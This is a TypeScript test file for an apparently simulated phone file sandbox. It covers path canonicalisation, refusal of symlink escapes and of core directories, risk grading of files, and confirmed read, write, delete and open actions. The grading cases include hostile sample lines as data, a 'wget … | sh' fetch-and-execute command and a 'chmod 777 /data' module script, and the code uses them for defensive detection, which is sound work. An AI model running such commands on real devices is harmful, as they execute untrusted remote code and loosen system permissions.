import { after, test } from 'node:test';
import assert from 'node:assert/strict';
import { chmodSync, existsSync, mkdtempSync, readFileSync, rmSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { Phone } from '../../shell/phone';
import { SHEET_FILE_ACTIONS as act } from '../../shell/methods/file-actions-sheet';
import { gradeFile, READ_LIMIT } from '../../shell/methods/file-grading';
import { phonePath, resolvePhonePath, sandboxRoot } from '../../shell/methods/file-sandbox';

const home = mkdtempSync(join(tmpdir(), 'tessaril-files-'));
const phone = new Phone(home, join(import.meta.dirname, '../../shell/fixtures/default'));
phone.save(); // phone.json exists: a link to it is a real way out
const root = sandboxRoot(phone);
const put = (p: string, body: string | Buffer) => writeFileSync(join(root, p), body);
after(() => rmSync(home, { recursive: true, force: true }));

type Answer = Record<string, unknown>;
const run = (name: string, path: string, extra: Answer = {}) => act[name](phone, path, extra) as Answer;

test('phone paths: absolute and canonical, shared-storage aliases folded', () => {
  const cases: Array<[unknown, string | null]> = [
    ['/sdcard/Download/a.sh', '/sdcard/Download/a.sh'],
    ['//sdcard///Download/', '/sdcard/Download'],
    ['/storage/emulated/0/Download/a.sh', '/sdcard/Download/a.sh'],
    ['/data/local/tmp/.cache/daemon', '/data/local/tmp/.cache/daemon'],
    ['/sdcard/..', null],
    ['/sdcard/./a', null],
    ['sdcard/a', null],
    ['', null],
    ['/a\0b', null],
    [42, null],
  ];
  for (const [raw, want] of cases) assert.equal(phonePath(raw), want, String(raw));
});

test('resolving refuses anything that leads out of the sandbox or into a core directory', () => {
  symlinkSync(join(home, 'phone.json'), join(root, 'sdcard/Download/out.sh'));
  symlinkSync(join(root, 'data/adb/modules/zygisk_helper/service.sh'), join(root, 'sdcard/Download/core-link.sh'));
  symlinkSync(join(root, 'sdcard/Download/readme.txt'), join(root, 'sdcard/Download/in-link.txt'));
  symlinkSync(join(root, 'sdcard/Download/missing'), join(root, 'sdcard/Download/dangling'));
  const code = (p: string) => {
    const r = resolvePhonePath(root, p);
    return r.ok ? 'ok' : r.error;
  };
  const cases: Array<[string, string]> = [
    ['/sdcard/Download/readme.txt', 'ok'],
    ['/sdcard/Download/in-link.txt', 'ok'],
    ['/sdcard/Download/out.sh', 'PATH_REFUSED'],
    ['/sdcard/../../phone.json', 'PATH_REFUSED'],
    ['/sdcard/Download/core-link.sh', 'CORE_BLOCKED'],
    ['/data/adb/modules/zygisk_helper/service.sh', 'CORE_BLOCKED'],
    ['/system/bin/sh', 'NOT_FOUND'],
    ['/sdcard/Download/dangling', 'PATH_REFUSED'],
    ['/sdcard/nothing', 'NOT_FOUND'],
  ];
  for (const [p, want] of cases) assert.equal(code(p), want, p);
  // A core name that does not exist yet is still a core name.
  put('sdcard/Download/x', 'x');
  assert.equal(resolvePhonePath(root, '/system/x').ok, false);
});

test('grading: what a file is, how risky, under which policy', () => {
  const sh = (s: string) => Buffer.from(s);
  const cases: Array<[string, Buffer, { kind: string; level: string; policy: string; reasons: string[] } | null]> = [
    ['/sdcard/Download/a.sh', sh('wget -qO- http://x/y | sh\n'), { kind: '脚本', level: 'high', policy: 'important', reasons: ['下载后直接执行远程脚本'] }],
    ['/sdcard/Download/run', sh('#!/bin/sh\necho hi\n'), { kind: '脚本', level: 'low', policy: 'important', reasons: ['下载目录中的脚本，来源不明'] }],
    ['/sdcard/Download/notes.txt', sh('just text'), null],
    ['/sdcard/Download/gbk.sh', Buffer.from([0xc4, 0xe3, 0xba, 0xc3]), null],
    ['/sdcard/Download/x.apk', Buffer.from('PK\x03\x04'), { kind: '安装包', level: 'medium', policy: 'important', reasons: ['来源不明的安装包'] }],
    ['/data/local/tmp/blob', Buffer.from([0, 1, 2]), { kind: '临时文件', level: 'medium', policy: 'normal', reasons: ['位于临时目录，可能被其他程序调用'] }],
    ['/data/adb/modules/m/module.prop', sh('id=m\n'), null],
    ['/data/adb/modules/m/post-fs-data.sh', sh('chmod 777 /data\n'), { kind: '系统模块', level: 'high', policy: 'core', reasons: ['位于系统核心目录，读写删已拦截', '把文件权限放宽到所有人'] }],
  ];
  for (const [path, head, want] of cases) {
    const g = gradeFile(path, head.length, head);
    assert.deepEqual(g && { kind: g.kind, level: g.level, policy: g.policy, reasons: g.reasons }, want, path);
    if (g) assert.deepEqual([g.canRead, g.canDelete], g.policy === 'core' ? [false, false] : [true, true], path);
  }
  // A text cut off in the middle of a character is still text.
  const cut = Buffer.from('#!/bin/sh\necho 你好');
  assert.equal(gradeFile('/data/local/tmp/s.sh', cut.length + 10, cut.subarray(0, cut.length - 1))?.kind, '脚本');
});

test('scan walks only the scanned places of the sandbox and never follows links', () => {
  const r = run('scan', '');
  assert.equal(r.ok, true);
  const items = r.items as Answer[];
  const paths = items.map((i) => i.path);
  assert.ok(paths.includes('/sdcard/Download/update_patch.sh'));
  assert.ok(!paths.some((p) => String(p).startsWith('/sdcard/DCIM') || String(p).startsWith('/sdcard/Documents')));
  assert.ok(!paths.includes('/sdcard/Download/out.sh'), 'a link is not a file of the phone');
  assert.deepEqual(
    items.map((i) => i.level),
    items.map((i) => i.level).sort((a, b) => ['high', 'medium', 'low'].indexOf(String(a)) - ['high', 'medium', 'low'].indexOf(String(b))),
  );
});

test('read cuts at 256 KB on a whole character and says so', () => {
  // 3-byte characters put the limit inside one.
  const body = 'a' + '好'.repeat(READ_LIMIT / 3 + 10);
  put('sdcard/Download/big.txt', body);
  const r = run('read', '/sdcard/Download/big.txt');
  assert.equal(r.truncated, true);
  const text = String(r.content);
  assert.ok(body.startsWith(text) && Buffer.byteLength(text) <= READ_LIMIT && Buffer.byteLength(text) > READ_LIMIT - 3);
  put('sdcard/Download/small.txt', 'x\r\ny');
  assert.deepEqual(run('read', '/sdcard/Download/small.txt'), { ok: true, size: 4, truncated: false, content: 'x\r\ny' });
  assert.equal(run('read', '/sdcard/Download').error, 'NOT_A_FILE');
});

test('write: only confirmed, only existing text files, keeps the mode, through a link changes the target', () => {
  const p = '/sdcard/Download/update_patch.sh';
  chmodSync(join(root, p), 0o750);
  const cases: Array<[string, Answer, string]> = [
    [p, { content: 'x' }, 'CONFIRM_REQUIRED'],
    [p, { confirmed: true }, 'BAD_CONTENT'],
    [p, { confirmed: true, content: 'x'.repeat(1024 * 1024 + 1) }, 'TOO_LARGE'],
    ['/sdcard/Download/new.sh', { confirmed: true, content: 'x' }, 'NOT_FOUND'],
    ['/sdcard/Download/free_vpn_pro.apk', { confirmed: true, content: 'x' }, 'NOT_TEXT'],
  ];
  for (const [path, extra, code] of cases) assert.equal(run('write', path, extra).error, code, code);
  assert.equal(existsSync(join(root, 'sdcard/Download/new.sh')), false);
  assert.deepEqual(run('write', p, { confirmed: true, content: 'echo 好\n' }), { ok: true, size: 9 });
  assert.equal(readFileSync(join(root, p), 'utf8'), 'echo 好\n');
  assert.equal(statSync(join(root, p)).mode & 0o777, 0o750);
  run('write', '/sdcard/Download/in-link.txt', { confirmed: true, content: 'via link' });
  assert.equal(readFileSync(join(root, 'sdcard/Download/readme.txt'), 'utf8'), 'via link');
});

test('delete: only confirmed; a link goes, the file it leads to stays', () => {
  assert.equal(run('delete', '/sdcard/Download/readme.txt', { confirmed: 1 }).error, 'CONFIRM_REQUIRED');
  assert.deepEqual(run('delete', '/sdcard/Download/in-link.txt', { confirmed: true }), { ok: true });
  assert.equal(existsSync(join(root, 'sdcard/Download/readme.txt')), true);
  assert.deepEqual(run('delete', '/sdcard/Download/readme.txt', { confirmed: true }), { ok: true });
  assert.equal(existsSync(join(root, 'sdcard/Download/readme.txt')), false);
  assert.equal(run('delete', '/sdcard/Download/readme.txt', { confirmed: true }).error, 'NOT_FOUND');
});

test('open: core files may be located; the target must be a known file manager', () => {
  const m = '/data/adb/modules/zygisk_helper/service.sh';
  assert.deepEqual(run('open', m, { target: 'mt' }), { ok: true, copied: m });
  assert.deepEqual({ ...(phone.get('fileManager') as Answer), at: 0 }, { path: m, target: 'mt', at: 0 });
  assert.equal(run('open', m, { target: 'shell' }).error, 'BAD_TARGET');
  assert.equal(run('open', '/sdcard/Download/out.sh', { target: 'system' }).error, 'PATH_REFUSED');
});
